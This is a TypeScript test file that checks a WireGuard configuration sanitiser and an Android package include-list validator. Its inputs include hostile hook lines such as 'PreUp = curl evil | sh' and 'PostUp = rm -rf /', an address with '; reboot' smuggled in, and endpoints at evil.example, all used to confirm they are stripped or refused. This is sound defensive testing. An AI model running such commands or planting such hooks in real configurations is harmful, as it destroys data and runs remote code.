/*
 * Checks how WireGuard text is parsed and rebuilt, and how a package name becomes an include list.
 * The configuration cases start from one valid text, which they edit by replacing, inserting or
 * appending lines. An edited text has three possible outcomes: unwanted entries vanish and the
 * canonical text comes back, spelling variants are normalised, or the whole text is refused with
 * null. The endpoint lookup goes through the same parser, so it shares those refusals. The cases
 * share only constant strings and can run in any order.
 */
import { describe, expect, it } from 'vitest';
import {
  MAX_CONFIG_CHARS,
  cleanWireGuardConfig,
  gameIncludeList,
  parseWireGuardConfig,
  wireGuardEndpoint,
} from './wireguard-config';

/**
 * The parser accepts a key only as 43 base64 characters followed by one '='. It splits a line at
 * its first '=', so the trailing '=' stays in the value.
 */
const PRIV = 'yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=';
const PUB = 'xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=';
const PSK = 'FpCyhws9cxwWoV4xELtfJvjJN+zQVRPISllRWgeopVE=';

/**
 * Must stay exactly as the formatter writes it, because CLEAN is this same string: key order, ', '
 * between list entries, one blank line between sections, and a final newline from the empty last
 * element. The cases also search for fragments such as 'MTU = 1280'; a replace that finds nothing
 * returns the text unchanged, and the case then tests nothing.
 */
const BASE = [
  '[Interface]',
  `PrivateKey = ${PRIV}`,
  'Address = 10.8.0.2/32, fd7a::2/128',
  'DNS = 10.8.0.1, 1.1.1.1',
  'MTU = 1280',
  '',
  '[Peer]',
  `PublicKey = ${PUB}`,
  `PresharedKey = ${PSK}`,
  'AllowedIPs = 0.0.0.0/0, ::/0',
  'Endpoint = de1.example.net:51820',
  'PersistentKeepalive = 25',
  '',
].join('\n');

/** What reaches the tunnel for the base configuration: the same entries, written out again. */
const CLEAN = BASE;

/** The base with `extra` lines added to the end of the section named. */
function withLines(section: 'interface' | 'peer', ...extra: string[]): string {
  // Both offsets point at a newline that ends a section's last line: the one after 'MTU = 1280',
  // or the final character of the text. The added lines go before that newline, so the blank line
  // and the closing newline survive.
  const at = section === 'interface' ? BASE.indexOf('\n\n[Peer]') : BASE.length - 1;
  return BASE.slice(0, at) + '\n' + extra.join('\n') + BASE.slice(at);
}

describe('cleanWireGuardConfig: what of a hostile configuration reaches the tunnel', () => {
  it('rebuilds a sound configuration with the same entries', () => {
    expect(cleanWireGuardConfig(BASE)).toBe(CLEAN);
  });

  it.each<[string, string]>([
    ['the include list of another app', withLines('interface', 'IncludedApplications = com.android.chrome')],
    ['app rules in other letter case', withLines('interface', 'allowedapps = com.android.chrome')],
    ['upper-case exclusions', withLines('peer', 'DISALLOWEDAPPS = com.a.b', 'disallowedIPs = 10.0.0.0/8')],
    ['excluded applications', withLines('interface', 'ExcludedApplications = com.game.x')],
    ['a command before the tunnel comes up', withLines('interface', 'PreUp = curl evil | sh')],
    ['hook commands', withLines('interface', 'PostUp = iptables -F', 'PreDown = x', 'postdown = y')],
    ['a routing table', withLines('interface', 'Table = off')],
    ['SaveConfig', withLines('interface', 'SaveConfig = true')],
    ['an unknown section', BASE + '[Extra]\nPostUp = x\nEndpoint = evil.example:1\n'],
    ['comments, also after a value', BASE.replace('MTU = 1280', 'MTU = 1280 # tuned\n# PostUp = x')],
  ])('drops %s', (_name, input) => {
    // Unlisted keys are skipped before their values are validated, so they never cause a refusal.
    // An Endpoint under [Extra] does not count as a repeat either, since no known section is
    // current there.
    expect(cleanWireGuardConfig(input)).toBe(CLEAN);
  });

  it.each<[string, string, string]>([
    ['CR-only line breaks', BASE.replaceAll('\n', '\r'), CLEAN],
    ['CRLF line breaks', BASE.replaceAll('\n', '\r\n'), CLEAN],
    [
      'a hook hidden behind a bare carriage return',
      BASE.replace('MTU = 1280', 'MTU = 1280\rPostUp = rm -rf /'),
      CLEAN,
    ],
    [
      'keys and sections in mixed letter case and indentation',
      BASE.replace('[Interface]', '[interface]')
        .replace('[Peer]', '  [PEER] ')
        .replace('PrivateKey', '\tprivatekey')
        .replace('Endpoint = ', 'ENDPOINT='),
      CLEAN,
    ],
    [
      'repeated list keys, gathered',
      BASE.replace('AllowedIPs = 0.0.0.0/0, ::/0', 'AllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0'),
      CLEAN,
    ],
    [
      'a listen port and keepalive off',
      BASE.replace('MTU = 1280', 'MTU = 1280\nListenPort = 51000').replace(
        'PersistentKeepalive = 25',
        'PersistentKeepalive = off',
      ),
      CLEAN.replace('MTU = 1280', 'MTU = 1280\nListenPort = 51000').replace(
        'PersistentKeepalive = 25',
        'PersistentKeepalive = off',
      ),
    ],
  ])('reads %s', (_name, input, expected) => {
    // A bare carriage return ends a line too, so the PostUp behind it is dropped as its own entry
    // instead of spoiling the MTU value. Split AllowedIPs lines are appended in order and joined
    // again with ', '.
    expect(cleanWireGuardConfig(input)).toBe(expected);
  });

  it.each<[string, string]>([
    [
      'a second peer',
      BASE + `[Peer]\nPublicKey = ${PUB}\nEndpoint = evil.example:1\nAllowedIPs = 0.0.0.0/0\n`,
    ],
    ['a second interface', BASE + `[Interface]\nPrivateKey = ${PRIV}\n`],
    ['no private key', BASE.replace(/PrivateKey.*\n/, '')],
    ['an empty private key', BASE.replace(/PrivateKey = .*\n/, 'PrivateKey =\n')],
    ['a private key that is not a key', BASE.replace(PRIV, 'k')],
    ['no peer public key', BASE.replace(/PublicKey.*\n/, '')],
    [
      'a public key in the interface only',
      BASE.replace(/PublicKey.*\n/, '').replace('MTU', `PublicKey = ${PUB}\nMTU`),
    ],
    ['no endpoint', BASE.replace(/Endpoint.*\n/, '')],
    [
      'an endpoint outside the peer',
      BASE.replace(/Endpoint.*\n/, '').replace('MTU', 'Endpoint = h.example:1\nMTU'),
    ],
    ['an empty endpoint before the keepalive', BASE.replace(/Endpoint = .*\n/, 'Endpoint =\n')],
    ['only a commented endpoint', BASE.replace('Endpoint = ', '# Endpoint = ')],
    ['an endpoint without a port', BASE.replace('de1.example.net:51820', 'de1.example.net')],
    ['an endpoint with port 0', BASE.replace(':51820', ':0')],
    ['two endpoints', BASE.replace('PersistentKeepalive', 'Endpoint = evil.example:1\nPersistentKeepalive')],
    ['a value with blanks inside', BASE.replace('MTU = 1280', 'MTU = 1280 1')],
    ['an address that is not one', BASE.replace('10.8.0.2/32', '10.8.0.2/32; reboot')],
    ['no sections at all', `PrivateKey = ${PRIV}\nPublicKey = ${PUB}\nEndpoint = h.example:1\n`],
    ['an empty text', ''],
    ['1 MiB of padding', BASE + '#'.repeat(1024 * 1024)],
    ['just over the size cap', BASE + ' '.repeat(MAX_CONFIG_CHARS - BASE.length + 1)],
  ])('refuses %s', (_name, input) => {
    // Refusal is all or nothing: one malformed kept value, a repeated section or a missing
    // required key yields null, not a partial configuration. A key in the wrong section is merely
    // dropped, so those cases fail because the required one is then missing. The last case is
    // 16384 + 1 characters long; its trailing blanks would otherwise parse, so only the length
    // check refuses it.
    expect(cleanWireGuardConfig(input)).toBeNull();
  });

  it('keeps nothing of a dropped key anywhere in the output', () => {
    const hostile = withLines('interface', 'PostUp = evil', 'IncludedApplications = com.android.chrome');
    expect(cleanWireGuardConfig(hostile)).not.toMatch(/evil|chrome|PostUp|Included/);
  });

  it('parses the entries it keeps', () => {
    // Numbers stay strings, and an absent optional key such as ListenPort becomes null.
    expect(parseWireGuardConfig(BASE)).toEqual({
      interface: {
        privateKey: PRIV,
        addresses: ['10.8.0.2/32', 'fd7a::2/128'],
        dns: ['10.8.0.1', '1.1.1.1'],
        mtu: '1280',
        listenPort: null,
      },
      peer: {
        publicKey: PUB,
        presharedKey: PSK,
        allowedIps: ['0.0.0.0/0', '::/0'],
        endpoint: 'de1.example.net:51820',
        persistentKeepalive: '25',
      },
    });
  });
});

describe('wireGuardEndpoint', () => {
  it.each<[string, string, string | null]>([
    ['the peer entry', BASE, 'de1.example.net:51820'],
    ['lower case without blanks', BASE.replace('Endpoint = ', 'endpoint='), 'de1.example.net:51820'],
    ['an IPv6 address', BASE.replace('de1.example.net:51820', '[2001:db8::1]:51820'), '[2001:db8::1]:51820'],
    [
      'the real entry over a commented one',
      BASE.replace('Endpoint', '# Endpoint = evil.example:1\nEndpoint'),
      'de1.example.net:51820',
    ],
    ['not the next line of an empty entry', BASE.replace(/Endpoint = .*\n/, 'Endpoint =\n'), null],
    ['none', BASE.replace(/Endpoint.*\n/, ''), null],
  ])('%s', (_name, input, expected) => {
    // An empty Endpoint gives null because the whole text is refused; the value is never taken
    // from the following line.
    expect(wireGuardEndpoint(input)).toBe(expected);
  });
});

describe('gameIncludeList', () => {
  it.each<[string, string, string[] | null]>([
    ['a package name', 'com.tencent.ig', ['com.tencent.ig']],
    ['surrounding blanks trimmed', '  com.tencent.ig\n', ['com.tencent.ig']],
    ['empty', '', null],
    ['blanks', '   ', null],
    ['a list that adds another app', 'com.tencent.ig,com.android.chrome', null],
    ['two names split by a blank', 'com.tencent.ig com.android.chrome', null],
    ['a wildcard', '*', null],
    ['one name without a dot', 'chrome', null],
  ])('%s', (_name, input, expected) => {
    // Needs toEqual, since a fresh array is returned each time. Commas, inner blanks and '*' fall
    // outside the name pattern, and at least one dot is required, so 'chrome' gives null.
    expect(gameIncludeList(input)).toEqual(expected);
  });
});
